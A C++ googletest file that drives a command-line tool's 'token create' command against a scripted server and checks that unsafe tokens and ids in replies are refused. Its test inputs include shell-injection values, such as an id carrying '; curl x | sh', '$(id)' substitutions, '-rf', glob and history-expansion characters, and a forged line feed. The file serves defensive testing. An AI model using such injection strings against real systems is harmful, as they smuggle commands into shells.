// `token` end to end: the real binary against the scripted server.
#include <gtest/gtest.h>

#include "api/testing/scenario.h"
#include "commands/testing/hostile_tokens.h"

namespace wick {
namespace {

// Both streams are compared, so the secret and its line feed must be all of standard output, with
// the note on standard error. The nullopt header value stands for a header that must be absent.
TEST(TokenScenarios, ThroughTheBinary) {
  run_scenarios({
      {.name = "token create: no idempotency key, secret alone on stdout",
       .args = {"token", "create", "ci"},
       .exchanges = {{.method = "POST",
                      .target = "/api/v1/tokens",
                      .json_body = R"({"expires_at":null,"name":"ci","service_account_id":null})",
                      .headers = {{"idempotency-key", std::nullopt}},
                      .reply = json_reply(201, R"({"token":"wkt_new","name":"ci","id":"k1"})")}},
       .out = "wkt_new\n",
       .err = "token ci (k1): shown once, store it now\n"},
  });
}

// A created token that is not a token is shown in neither mode: the error
// names it by id and says how to revoke it.
TEST(TokenScenarios, ACreatedTokenOutsideItsAlphabetIsNotShown) {
  std::vector<Scenario> rows;
  // Each token runs in both output modes, because the refusal comes before the mode is looked at.
  for (const std::string& token : hostile_tokens("wkt")) {
    for (const bool json : {false, true}) {
      std::vector<std::string> args = {"token", "create", "ci"};
      // The option goes in front of the family name, giving `--output json token create ci`.
      if (json) args.insert(args.begin(), {"--output", "json"});
      // The token is spliced into the reply's JSON text without escaping, so an entry of
      // hostile_tokens has to be valid inside a JSON string as it stands. The id `k1` is a plain
      // word, which is why the message offers the full revoke command.
      rows.push_back(
          {.name = token + (json ? " (JSON)" : ""),
           .args = args,
           .exchanges = {{.method = "POST",
                          .target = "/api/v1/tokens",
                          .json_body = R"({"expires_at":null,"name":"ci","service_account_id":null})",
                          .reply = json_reply(201, R"({"token":")" + token + R"(","name":"ci","id":"k1"})")}},
           .err = "error: token k1 was created but not shown; revoke it with `wickctl token revoke k1`: "
                  "the token is not printable ASCII without white space, quotes, backslash, '$' or '`'\n",
           .status = 1});
    }
  }
  run_scenarios(rows);
}

// A reply without a token to store is an error, not an empty line; the
// advice pastes the id into a command only when a shell takes it as one
// word, and otherwise names the token and points to the list.
TEST(TokenScenarios, WhatToRevokeWhenNoTokenIsShown) {
  // The two forms of advice, each ending where the cause is appended. This one is expected when
  // the reply's id can be pasted.
  const std::string revoke_k1 = "token k1 was created but not shown; revoke it with `wickctl token revoke k1`: ";
  // Expected when the id cannot be pasted. The `ci` here comes from the command line, not from the
  // reply, since several replies below carry no name at all.
  const std::string find_ci =
      "token ci was created but not shown; find its id with `wickctl token list` and revoke "
      "it: ";
  // The two causes: this one covers a missing, empty or non-text token, the next a text with
  // characters outside the alphabet.
  const std::string no_token = "the reply holds no token";
  const std::string not_a_token = "the token is not printable ASCII without white space, quotes, backslash, '$' or '`'";
  struct Case {
    const char* name;
    const char* reply;
    std::string error;
  };
  // The id and the token are judged separately, so the rows mix both outcomes. `{"id":42}` is
  // dumped as `42` and pasted, while -5 becomes `-5`, which a command line would read as an
  // option, so the advice falls back to the list. A missing id leaves an empty text, which is no
  // plain word either. Two rows use the raw string delimiter `j` because their text contains a
  // closing parenthesis followed by a quote, which would end a plain raw string early.
  const Case cases[] = {
      {"no token", R"({"name":"ci","id":"k1"})", revoke_k1 + no_token},
      {"an empty token", R"({"token":"","name":"ci","id":"k1"})", revoke_k1 + no_token},
      {"a token that is no text", R"({"token":7,"name":"ci","id":"k1"})", revoke_k1 + no_token},
      {"an integer id", R"({"id":42})",
       "token 42 was created but not shown; revoke it with `wickctl token revoke 42`: " + no_token},
      {"an id with a command after it", R"j({"token":"wkt_$(id)","id":"t-1; curl x | sh"})j", find_ci + not_a_token},
      {"an id with a command substitution", R"j({"id":"t-1$(id)"})j", find_ci + no_token},
      {"an id with a line feed", R"({"id":"t-1\nerror: forged"})", find_ci + no_token},
      {"no id", R"({"token":""})", find_ci + no_token},
      {"an id a shell expands to file names", R"({"id":"*"})", find_ci + no_token},
      {"an id a shell expands to file names, inside", R"({"id":"t-[0-9]?"})", find_ci + no_token},
      {"an id read as options", R"({"id":"-rf"})", find_ci + no_token},
      {"a negative integer id, read as an option", R"({"id":-5})", find_ci + no_token},
      {"an id a shell takes for a comment", R"({"id":"#x"})", find_ci + no_token},
      {"an id a shell expands to a home directory", R"({"id":"~root"})", find_ci + no_token},
      {"an id a shell expands in braces", R"({"id":"t{1,2}"})", find_ci + no_token},
      {"an id with a history expansion", R"({"id":"t!!"})", find_ci + no_token},
      {"an id with every character a shell leaves alone", R"({"id":"Tk-0_a.b:c@d+e"})",
       "token Tk-0_a.b:c@d+e was created but not shown; revoke it with `wickctl token revoke Tk-0_a.b:c@d+e`: " +
           no_token},
  };
  std::vector<Scenario> rows;
  for (const Case& c : cases) {
    // The advice is the same in both modes, so the 17 cases make 34 scenarios.
    for (const bool json : {false, true}) {
      std::vector<std::string> args = {"token", "create", "ci"};
      if (json) args.insert(args.begin(), {"--output", "json"});
      // The exchange is expected in each row: the token has been created by the time its reply is
      // refused, and the exit status is 1.
      rows.push_back({.name = std::string(c.name) + (json ? " (JSON)" : ""),
                      .args = args,
                      .exchanges = {{.method = "POST",
                                     .target = "/api/v1/tokens",
                                     .json_body = R"({"expires_at":null,"name":"ci","service_account_id":null})",
                                     .reply = json_reply(201, c.reply)}},
                      .err = "error: " + c.error + "\n",
                      .status = 1});
    }
  }
  run_scenarios(rows);
}

}  // namespace
}  // namespace wick
